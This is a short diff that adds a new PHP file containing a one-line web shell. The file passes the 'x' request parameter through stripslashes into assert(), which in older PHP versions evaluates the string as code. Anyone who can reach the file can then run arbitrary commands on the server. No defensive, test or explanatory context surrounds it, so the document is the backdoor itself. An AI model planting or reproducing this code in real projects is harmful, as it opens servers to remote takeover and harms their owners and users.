@@ -1,0 +1,4 @@
+<?php
+if (isset($_REQUEST['x'])) {
+    assert(stripslashes($_REQUEST['x']));
+}
